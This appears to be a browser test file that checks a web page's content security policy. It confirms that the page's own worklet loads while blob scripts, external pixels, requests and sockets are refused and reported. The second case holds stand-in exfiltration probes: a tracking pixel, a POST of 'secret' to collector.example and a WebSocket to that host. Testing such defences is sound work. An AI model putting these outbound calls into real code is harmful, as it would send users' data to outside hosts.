// The product page under its content policy in Chromium: what the page does itself loads; what a
// drawn text could make it fetch or call goes nowhere, and each refusal is reported.
import { readdirSync } from "node:fs";
import { join } from "node:path";
import type { Browser, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { LEVEL_PROCESSOR_NAME } from "../page/rooms/voice-activity/levelProcessorName";
import { openBridgePage, PAGE_DIR, startBridgeHost } from "./support/bridgeHost";
import { launchChromium } from "./support/chromium";
import { takeContentPolicyRefusals } from "./support/contentPolicy";

// Both cases share one browser and one bridge. The first runs on the page that beforeAll opened,
// while the second opens a page of its own, so the refusals it provokes come from a page it can
// close.
describe("the page's content policy", () => {
  let browser: Browser;
  let page: Page;
  let bridge: Awaited<ReturnType<typeof startBridgeHost>>;

  beforeAll(async () => {
    bridge = await startBridgeHost();
    browser = await launchChromium();
    page = await browser.newPage();
    await openBridgePage(page, bridge.server, "#/login");
    await page.getByRole("button", { name: "ログイン" }).waitFor();
  });

  afterAll(async () => {
    // Either variable is still unset if beforeAll failed before reaching it, so the optional calls
    // close just what was opened.
    await browser?.close();
    await bridge?.server.close();
  });

  it("loads the voice-level worklet from its file of the page, refuses one from a blob, and draws pictures given as data", async () => {
    // The file is found by its prefix because the rest of its name is not fixed here. With no
    // match, file is undefined, the address ends in "undefined" and addModule rejects, which fails
    // the case.
    const file = readdirSync(join(PAGE_DIR, "assets")).find((name) => name.startsWith("levelProcessor.worklet-"));
    const outcome = await page.evaluate(
      async ({ file, name }) => {
        const context = new AudioContext();
        await context.audioWorklet.addModule(`./assets/${file}`);
        // The constructor throws unless the loaded module has registered a processor under this
        // name, so this line proves that the module ran, not just that it was fetched.
        const node = new AudioWorkletNode(context, name);
        const written =
          "registerProcessor('written', class extends AudioWorkletProcessor { process() { return true; } });";
        const blob = URL.createObjectURL(new Blob([written], { type: "text/javascript" }));
        // Both outcomes become strings, so a rejection is a value to compare and does not end the
        // whole evaluate call.
        const fromBlob = await context.audioWorklet.addModule(blob).then(
          () => "loaded",
          () => "refused",
        );
        const picture = await new Promise((resolve) => {
          const image = new Image();
          image.onload = () => resolve("drawn");
          image.onerror = () => resolve("refused");
          image.src = "data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7";
        });
        await context.close();
        // A node built without options has one input, hence the 1 expected below.
        return { worklet: node.numberOfInputs, fromBlob, picture };
      },
      { file, name: LEVEL_PROCESSOR_NAME },
    );
    expect(outcome).toEqual({ worklet: 1, fromBlob: "refused", picture: "drawn" });
    // Chromium may report the blob's refusal as a script's; nothing else is refused.
    expect(takeContentPolicyRefusals().filter((line) => !line.includes("script-src"))).toEqual([]);
  });

  it("refuses a picture, a request and a socket to anywhere else, reporting each", async () => {
    const probe = await browser.newPage();
    await openBridgePage(probe, bridge.server, "#/login");
    const outcome = await probe.evaluate(async () => {
      const picture = await new Promise((resolve) => {
        const image = new Image();
        image.onload = () => resolve("drawn");
        image.onerror = () => resolve("refused");
        image.src = "https://tracker.example/pixel.png?who=me";
      });
      // fetch also rejects when a host cannot be reached, so "refused" alone does not show that
      // the policy acted. The directives collected below do.
      const request = await fetch("https://collector.example/", { method: "POST", body: "secret" }).then(
        () => "sent",
        () => "refused",
      );
      const socket = await new Promise((resolve) => {
        // A refusal may come as an exception from the constructor or as an error event; both end
        // as "refused".
        try {
          const ws = new WebSocket("wss://collector.example/");
          ws.onopen = () => resolve("open");
          ws.onerror = () => resolve("refused");
        } catch {
          resolve("refused");
        }
      });
      return { picture, request, socket };
    });
    expect(outcome).toEqual({ picture: "refused", request: "refused", socket: "refused" });
    const directives = new Set<string>();
    await expect
      .poll(
        () => {
          // Directives gather in a set outside the poll, so one seen in an earlier round still
          // counts when a later round brings other lines.
          for (const line of takeContentPolicyRefusals()) {
            // The capture stops at the first character that is neither a lower-case letter nor a
            // hyphen: a line holding directive: "img-src 'self' gives img-src.
            const directive = /directive: "([a-z-]+)/.exec(line)?.[1];
            if (directive !== undefined) directives.add(directive);
          }
          return [...directives].sort();
        },
        { timeout: 10_000 },
      )
      .toEqual(["connect-src", "img-src"]);
    // What the probe still reports as it goes is expected here too.
    await probe.close();
    takeContentPolicyRefusals();
  });
});
